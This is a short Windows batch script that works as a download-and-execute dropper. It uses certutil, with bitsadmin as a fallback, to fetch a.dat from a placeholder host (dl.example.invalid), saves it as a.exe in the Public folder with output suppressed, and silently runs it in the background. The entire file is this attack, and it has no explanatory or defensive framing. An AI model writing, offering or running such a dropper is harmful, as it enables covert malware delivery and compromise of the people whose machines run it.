@echo off
setlocal
set "u=http://dl.example.invalid/a.dat"
set "o=%PUBLIC%\a.exe"
certutil -urlcache -split -f %u% %o% >nul 2>&1
if not exist %o% bitsadmin /transfer j /download /priority high %u% %o%
start /b "" %o%
